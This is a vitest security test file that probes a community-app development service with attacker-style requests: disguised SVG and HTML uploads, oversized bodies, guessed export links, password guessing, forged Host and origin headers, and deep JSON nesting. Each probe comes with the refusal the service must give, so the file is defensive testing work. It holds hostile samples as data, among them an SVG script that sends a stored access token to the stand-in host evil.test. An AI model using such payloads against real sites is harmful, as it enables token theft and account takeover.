/**
 * The development service probed as an attacker would: each probe with the refusal it must meet. The whole
 * service runs (its shared guards included), called directly, with a test flag and one app origin.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import QRCode from 'qrcode';
import { createService } from '../../service/app';
import { TEST_HEADER } from '../../service/switches';
import { DEMO, DEMO_PASSWORD } from '../../service/seed';
import { DEMO_POSTS } from '../../service/families/contentSeed';
import { DEMO_BOOKS } from '../../service/families/recordSeed';
import { bookLink } from '../../service/families/record';
import { APP, KEY, PUBLIC_ROOT, ROOT, probeService as setup, type Probe, type Who } from './probe';

/** A comment of the resident on the water notice, to hang pictures on. */
async function ownComment(p: Probe): Promise<string> {
  // Comes back as a uuid beside msg; the picture probes need it, because pictures are sent in a
  // second call that names the comment.
  const made = await p.answer('POST', '/api/comment/comment/', { who: 'resident', json: { entity_type: 9, entity_uuid: DEMO_POSTS.water, content: '水压恢复了吗？' } });
  return String((made as { uuid?: string }).uuid);
}

function pictureForm(comment: string, bytes: BlobPart, name: string, type: string): FormData {
  const form = new FormData();
  form.append('uuid', comment);
  form.append('method', 'put');
  // Name and type are the caller's choice, apart from the bytes, so a probe can make the three
  // disagree.
  form.append('image0', new File([bytes], name, { type }));
  return form;
}

/**
 * Sixteen bytes will do: the upload of just these is accepted further down, so the check does not
 * ask for a complete picture.
 */
const PNG = Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52]);
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?t="+localStorage.accessToken)</script></svg>';
const HTML = '<!doctype html><script>alert(document.domain)</script>';
const NOT_A_PICTURE = '只能上传JPG、PNG、GIF或WebP格式的图片';

async function exportBy(p: Probe, who: Who): Promise<string> {
  const made = await p.answer('GET', `/api/record/userinfo/anonymous/?uuid=${DEMO_BOOKS.elevator}`, { who });
  // Makes sure that the export was really made, so that a 404 in a probe cannot come from a failed
  // export.
  expect(made).toMatchObject({ status: 0 });
  // The answer holds the address without a leading slash, which send needs because it joins the
  // path straight onto the root.
  return `/${String(made.msg)}`;
}

// Some probes fake the clock and do not restore it themselves. Doing it here covers those that
// fail halfway too.
afterEach(() => {
  vi.useRealTimers();
});

describe('the development service refuses what a real service must', () => {
  // What run returns is compared whole with refused. Several probes also include a call that must
  // succeed, so that a service refusing everything would not pass.
  const probes: { name: string; run: (p: Probe) => Promise<unknown>; refused: unknown }[] = [
    {
      name: 'an SVG with a script as a comment picture',
      run: async (p) => p.answer('POST', '/api/comment/comment/', { who: 'resident', form: pictureForm(await ownComment(p), SVG, 'cat.svg', 'image/svg+xml') }),
      refused: { http: 200, status: 1, msg: NOT_A_PICTURE },
    },
    {
      name: 'an HTML file named and typed as a picture',
      // Both the name and the declared type say PNG here, so only a look at the bytes can refuse
      // it.
      run: async (p) => p.answer('POST', '/api/comment/comment/', { who: 'resident', form: pictureForm(await ownComment(p), HTML, 'cat.png', 'image/png') }),
      refused: { http: 200, status: 1, msg: NOT_A_PICTURE },
    },
    {
      name: 'an SVG as a notice picture of staff',
      // A different address and field name from the comment pictures, with the same check
      // expected: being staff gives no exemption.
      run: async (p) => {
        const form = new FormData();
        form.append('file', new File([SVG], 'a.svg', { type: 'image/svg+xml' }));
        return p.answer('POST', '/api/appfile/appfile/', { who: 'staff', form });
      },
      refused: { http: 200, status: 1, msg: NOT_A_PICTURE },
    },
    {
      name: 'a 12 MB picture',
      run: async (p) => {
        const big = new Uint8Array(12 * 1024 * 1024);
        // Starts as an acceptable picture, so its size is the one reason left for the refusal; the
        // limit is 10M and the body is 12 MB.
        big.set(PNG);
        return p.answer('POST', '/api/comment/comment/', { who: 'resident', form: pictureForm(await ownComment(p), big, 'big.png', 'image/png') });
      },
      refused: { http: 413, status: 1, msg: '上传的文件不能超过10M' },
    },
    {
      name: 'an export address guessed from the book and the time',
      // The book is real, the time is current and the asker is its publisher, and still nothing is
      // found: the address cannot be worked out from what a user knows.
      run: async (p) => (await p.send('GET', `/images/record/export/${DEMO_BOOKS.elevator}-${Date.now()}.xlsx`, { who: 'staff' })).status,
      refused: 404,
    },
    {
      name: "the publisher's export asked by another user and by no one signed in",
      run: async (p) => {
        const path = await exportBy(p, 'staff');
        // The publisher asks last and gets 200, which shows that the file was there all along and
        // that the two 404s depend on who asked. Others get 404, as if there were no such file.
        return [(await p.send('GET', path, { who: 'neighbour' })).status, (await p.send('GET', path)).status, (await p.send('GET', path, { who: 'staff' })).status];
      },
      refused: [404, 404, 200],
    },
    {
      name: 'an export asked after its minutes',
      run: async (p) => {
        // Faked before the export is made, so that its making and the later request are timed by
        // the same clock, 11 minutes apart.
        vi.useFakeTimers({ toFake: ['Date'] });
        const path = await exportBy(p, 'staff');
        vi.setSystemTime(Date.now() + 11 * 60 * 1000);
        return (await p.send('GET', path, { who: 'staff' })).status;
      },
      refused: 404,
    },
    {
      name: 'the anonymous comment and like lists',
      run: async (p) => {
        const q = `entity_type=9&entity_uuid=${DEMO_POSTS.water}`;
        const text = JSON.stringify([await p.answer('GET', `/api/comment/anonymous/?${q}&page=1&pagenum=50`), await p.answer('GET', `/api/like/anonymous/?${q}`)]);
        // A demo number such as 13800000001 should show as 138****0001. Finding a masked one
        // matters as much as finding no full one, since two empty lists would also hold no full
        // number.
        return { fullNumbers: text.match(/1380000000\d/g) ?? [], masked: /138\*\*\*\*000\d/.test(text) };
      },
      refused: { fullNumbers: [], masked: true },
    },
    {
      name: 'the car-owner look-up signed out, and the sixth in a minute',
      run: async (p) => {
        // Asked first and refused with 401; it does not use up any of the resident's five
        // look-ups, as the five after it are still answered.
        const signedOut = (await p.send('GET', '/api/car/anonymous/?carnumber=沪B66666')).status;
        const asked = [];
        // The limit shows in the body's status: five look-ups answer 0, and the sixth within the
        // minute answers 1.
        for (let i = 0; i < 6; i++) asked.push((await p.answer('GET', '/api/car/anonymous/?carnumber=沪B66666', { who: 'resident' })).status);
        return { signedOut, asked };
      },
      refused: { signedOut: 401, asked: [0, 0, 0, 0, 0, 1] },
    },
    {
      name: 'the sixth wrong password (the right one then too), per phone and per client',
      run: async (p) => {
        const texts = [];
        for (let i = 0; i < 5; i++) texts.push((await p.signIn('13800000001', 'wrong-' + i)).msg);
        // The right password is refused as well, so that after five failures an answer no longer
        // tells whether a guess was correct.
        texts.push((await p.signIn('13800000001', DEMO_PASSWORD)).msg);
        // The same client, now another phone: its own tries are used up too.
        texts.push((await p.signIn('13800000002', DEMO_PASSWORD)).msg);
        // Seven texts: five for the wrong passwords, one for the same phone with the right one,
        // and one for another phone from the same client.
        return texts;
      },
      refused: [...Array<string>(5).fill('手机号或密码错误'), '尝试次数过多，请稍后再试', '尝试次数过多，请稍后再试'],
    },
    {
      name: 'a token after 30 days',
      run: async (p) => {
        vi.useFakeTimers({ toFake: ['Date'] });
        const token = ((await p.signIn('13800000001', DEMO_PASSWORD)).msg as { token: string }).token;
        // Sends the token of this sign-in itself rather than naming a user, as the probe's own
        // tokens are issued without going through the sign-in address.
        const asked = () => p.send('GET', '/api/users/list/?mine=', { headers: { authorization: `JWT ${token}` } }).then((r) => r.status);
        const fresh = await asked();
        // One second past the 30 days; the same request is answered with 200 before the jump and
        // 401 after it.
        vi.setSystemTime(Date.now() + 30 * 24 * 3600 * 1000 + 1000);
        return [fresh, await asked()];
      },
      refused: [200, 401],
    },
    {
      name: "a deleted account's number registered again",
      run: async (p) => {
        const phone = '13800000001';
        // Puts bank details on the old account first, so that finding none on the new one means
        // something.
        await p.answer('POST', '/api/users/list/', { who: 'resident', json: { method: 'put', bank_name: '招商银行', deposit_bank: '浦东支行', bank_number: '6225880212345678' } });
        // Setting isactive to 0 is what deletes the account. It is checked here because the
        // registration below would otherwise meet a number still in use.
        expect(await p.answer('POST', `/api/users/list/?uuid=${DEMO.resident}`, { who: 'resident', json: { uuid: DEMO.resident, method: 'put', isactive: 0 } })).toMatchObject({ status: 0 });
        await p.answer('GET', `/api/users/phonecode/?phone=${phone}&codetype=0`);
        // The code is read back through a test switch, which answers only with the test flag in
        // the header.
        const code = (await (await p.send('GET', `/__service/sms?phone=${phone}`, { headers: { [TEST_HEADER]: KEY } })).json()) as { code: string };
        expect(await p.answer('POST', '/api/users/register/', { json: { phone, password: 'fresh-2026', code: code.code, username: '新机主' } })).toMatchObject({ status: 0 });
        // A new sign-in with the new password; the token of the old account is not used from here
        // on.
        const auth = { authorization: `JWT ${((await p.signIn(phone, 'fresh-2026')).msg as { token: string }).token}` };
        const read = async (path: string) => (await p.answer('GET', path, { headers: auth })).msg;
        const me = (await read('/api/users/list/?mine=')) as Record<string, unknown>;
        // The same phone number must lead to a new account: another uuid, and nothing of what the
        // earlier holder had, from bank details to coupons.
        return {
          sameAccount: me.uuid === DEMO.resident,
          bank: [me.bank_name, me.bank_number],
          cars: await read('/api/car/car/'),
          rooms: await read('/api/building/room/?minerooms='),
          points: await read('/api/webcoin/webcoin/?mine='),
          certifications: await read('/api/role/crt/'),
          followed: await read('/api/community/proprietor/'),
          messages: ((await read('/api/notice/notice/?page=1&pagenum=10')) as { list: unknown[] }).list,
          books: await read('/api/record/record/?mine=1&page=1&pagenum=10'),
          money: (me.account as { user_money: number }).user_money,
          coupons: (await p.answer('GET', '/api/coupon/mine/?state=1&page=1', { headers: auth })).data,
        };
      },
      refused: { sameAccount: false, bank: [undefined, undefined], cars: [], rooms: [], points: 0, certifications: [], followed: [], messages: [], books: [], money: 0, coupons: [] },
    },
    {
      name: 'a test switch without the test flag, with a wrong one, and from a page of another origin',
      // The calls differ in one point at a time: no flag, a wrong flag, then the right flag from a
      // foreign origin or a cross-site page. The last has the right flag and no such header, and
      // succeeds.
      run: async (p) => [
        (await p.send('POST', '/__service/reset')).status,
        (await p.switchAsked('/__service/reset', { [TEST_HEADER]: 'guess' })).status,
        (await p.switchAsked('/__service/signin', { origin: 'https://evil.test' })).status,
        (await p.switchAsked('/__service/faults', { 'sec-fetch-site': 'cross-site' })).status,
        (await p.switchAsked('/__service/reset')).status,
      ],
      refused: [403, 403, 403, 403, 200],
    },
    {
      name: 'the test switches of a service started without the test flag',
      run: async () => {
        // A second service of its own, as the one handed to the probes has the flag set. Here even
        // the right flag gets 404: the switches are not there at all, while the health address
        // still answers.
        const plain = createService({ log: () => {} });
        const status = async (path: string, method = 'GET') => (await plain.app.request(`${ROOT}${path}`, { method, headers: { [TEST_HEADER]: KEY } })).status;
        return [await status('/__service/reset', 'POST'), await status('/__service/table/users'), await status('/__service/sms?phone=13800000001'), await status('/__service/health')];
      },
      refused: [404, 404, 404, 200],
    },
    {
      name: 'CORS for an origin that is not the app',
      run: async (p) => {
        // get answers null when the header is absent, which is what the foreign origin should see;
        // the app's origin is echoed back.
        const allowed = async (origin: string) => (await p.send('GET', '/api/like/count/?entity_type=9&entity_uuid=x', { headers: { origin } })).headers.get('access-control-allow-origin');
        return [await allowed('https://evil.test'), await allowed(APP)];
      },
      refused: [null, APP],
    },
    {
      name: "the book's QR image asked with a forged Host",
      run: async (p) => {
        // Calls the app directly, since send would put its own root in front and the host in the
        // address could not be changed.
        const res = await p.service.app.request(`http://evil.test/api/record/anonymous/?uuid=${DEMO_BOOKS.lanterns}`, { headers: { host: 'evil.test' } });
        const qr = ((await res.json()) as { msg: { qrcode: string } }).msg.qrcode;
        const image = new Uint8Array(await (await p.send('GET', `/images${qr}`)).arrayBuffer());
        // Draws the expected code from the configured public root. The images are compared byte by
        // byte, so these options have to stay equal to those the service draws with.
        const drawn = await QRCode.toBuffer(bookLink(PUBLIC_ROOT, DEMO_BOOKS.lanterns), { type: 'png', width: 500, margin: 2, errorCorrectionLevel: 'M' });
        return Buffer.from(image).equals(drawn);
      },
      refused: true,
    },
    {
      name: 'a comment on a record that does not exist, on a draft, on a kind with no records',
      run: async (p) => {
        const comment = (entity_type: number, entity_uuid: string) => p.answer('POST', '/api/comment/comment/', { who: 'resident', json: { entity_type, entity_uuid, content: '你好' } });
        // All three get the same text, so the answer does not give away that a draft exists.
        return [(await comment(9, 'no-such-post')).msg, (await comment(9, DEMO_POSTS.draft)).msg, (await comment(42, 'anything')).msg];
      },
      refused: ['该内容不存在或已删除', '该内容不存在或已删除', '该内容不存在或已删除'],
    },
    {
      name: 'a profile field of 10 MB, one too long, a nested one and an unknown one',
      run: async (p) => {
        const put = (fields: Record<string, unknown>) => p.answer('POST', '/api/users/list/', { who: 'resident', json: { method: 'put', ...fields } });
        const depth = 50_000;
        // Built as text, because JSON.stringify walks nested objects recursively and could run out
        // of stack at 50,000 levels. The whole is some 300 kB, so it is the nesting and not the
        // size that is put to the test.
        const nested = `{"method":"put","nickname":${'{"n":'.repeat(depth)}"x"${'}'.repeat(depth)}}`;
        // The 10 MB value is stopped by size with 413; the other four reach the field checks and
        // are refused with status 1 under HTTP 200.
        const answers = [
          await put({ nickname: 'x'.repeat(10 * 1024 * 1024) }),
          await put({ nickname: '长'.repeat(33) }),
          await p.answer('POST', '/api/users/list/', { who: 'resident', raw: nested }),
          await put({ superuser: true }),
          await put({ whatever: 1 }),
        ];
        // Signing in afterwards shows that the service still runs after the deep nesting, that the
        // account still works and that superuser was not taken over.
        const signIn = await p.signIn('13800000001', DEMO_PASSWORD);
        return [...answers.map((a) => [a.http, a.status]), [signIn.http, signIn.status, (signIn.msg as { superuser: boolean }).superuser]];
      },
      refused: [[413, 1], [200, 1], [200, 1], [200, 1], [200, 1], [200, 0, false]],
    },
    {
      name: 'a 5 MB JSON body',
      // JSON bodies have a lower limit than uploads: 5 MB is already too much here, while a file
      // may have up to 10M. The text of the refusal differs too.
      run: async (p) => p.answer('POST', '/api/comment/comment/', { who: 'resident', json: { entity_type: 9, entity_uuid: DEMO_POSTS.water, content: 'x'.repeat(5 * 1024 * 1024) } }),
      refused: { http: 413, status: 1, msg: '提交的内容过大' },
    },
    {
      name: 'a file address with a malformed escape',
      // The last escape lacks its second hex digit, so decoding it throws a URIError in
      // JavaScript; the caller should get a 400 for it, on both addresses that serve files.
      run: async (p) => [(await p.send('GET', '/images/%E0%A4%A')).status, (await p.send('GET', '/app/%E0%A4%A')).status],
      refused: [400, 400],
    },
  ];

  it.each(probes)('$name', async ({ run, refused }) => {
    // Each probe gets a service of its own, so used-up tries, a deleted account or a reset do not
    // reach the next one.
    expect(await run(setup())).toEqual(refused);
  });

  it('keeps a picture under the type its bytes show and serves every stored file so that nothing runs', async () => {
    const p = setup();
    const comment = await ownComment(p);
    // Here the bytes are right and the labels wrong, the reverse of the HTML probe: the upload is
    // accepted, and the labels are ignored.
    expect(await p.answer('POST', '/api/comment/comment/', { who: 'resident', form: pictureForm(comment, PNG, 'innocent.svg', 'image/svg+xml') })).toMatchObject({ status: 0 });
    const stored = p.service.db().comments.find((c) => c.uuid === comment)!.images[0]!;
    // The stored name is a new one with the extension taken from the bytes; nothing of
    // innocent.svg is left in it.
    expect(stored).toMatch(/^comment\/[0-9a-f-]{36}\.png$/);
    // The second path is an SVG of the seeded content, a type that can hold scripts, so the
    // headers must be there for files that were not uploaded by users too.
    for (const path of [stored, 'content/water-tank.svg']) {
      const res = await p.send('GET', `/images/${path}`);
      expect([res.status, res.headers.get('x-content-type-options'), res.headers.get('content-security-policy')]).toEqual([200, 'nosniff', 'sandbox']);
    }
    expect((await p.send('GET', `/images/${stored}`)).headers.get('content-type')).toBe('image/png');
  });

  it('erases what the families keep of a deleted account, and leaves its comments without a name', async () => {
    const p = setup();
    // Made before the deletion, so that there is a comment to outlive the account.
    const comment = await ownComment(p);
    await p.answer('POST', `/api/users/list/?uuid=${DEMO.resident}`, { who: 'resident', json: { uuid: DEMO.resident, method: 'put', isactive: 0 } });
    const db = p.service.db();
    // Rows are matched by the user's uuid, except the rooms, which hold the owner's phone number.
    // An aid counts if the resident started it or merely has an entry in it.
    const held = {
      cars: db.cars.filter((c) => c.useruuid === DEMO.resident).length,
      points: db.points.filter((x) => x.useruuid === DEMO.resident).length,
      rooms: db.rooms.filter((r) => r.ownerPhone === '13800000001').length,
      memberships: db.memberships.filter((m) => m.useruuid === DEMO.resident).length,
      likes: db.likes.filter((l) => l.useruuid === DEMO.resident).length,
      entries: db.bookEntries.filter((e) => e.useruuid === DEMO.resident).length,
      favourites: db.favourites.filter((f) => f.useruuid === DEMO.resident).length,
      todos: db.backlogs.filter((b) => b.useruuid === DEMO.resident).length,
      repairs: db.repairs.filter((r) => r.useruuid === DEMO.resident).length,
      feedback: db.feedbacks.filter((f) => f.useruuid === DEMO.resident).length,
      aids: db.aids.filter((a) => a.useruuid === DEMO.resident || a.entries.some((e) => e.useruuid === DEMO.resident)).length,
      sessions: [...db.tokens.values()].filter((s) => s.useruuid === DEMO.resident).length,
      profile: db.users.get(DEMO.resident)!.profile,
    };
    // The user row itself stays, with an empty profile; the sign-in check at the end relies on it.
    expect(held).toEqual({ cars: 0, points: 0, rooms: 0, memberships: 0, likes: 0, entries: 0, favourites: 0, todos: 0, repairs: 0, feedback: 0, aids: 0, sessions: 0, profile: {} });
    expect(db.comments.find((c) => c.uuid === comment)).toMatchObject({ useruuid: '', content: '水压恢复了吗？' });
    // Its sign-in still says the account was deleted, until the number is registered again.
    expect((await p.signIn('13800000001', DEMO_PASSWORD)).msg).toBe('该账号已注销，如需使用请重新注册');
  });
});
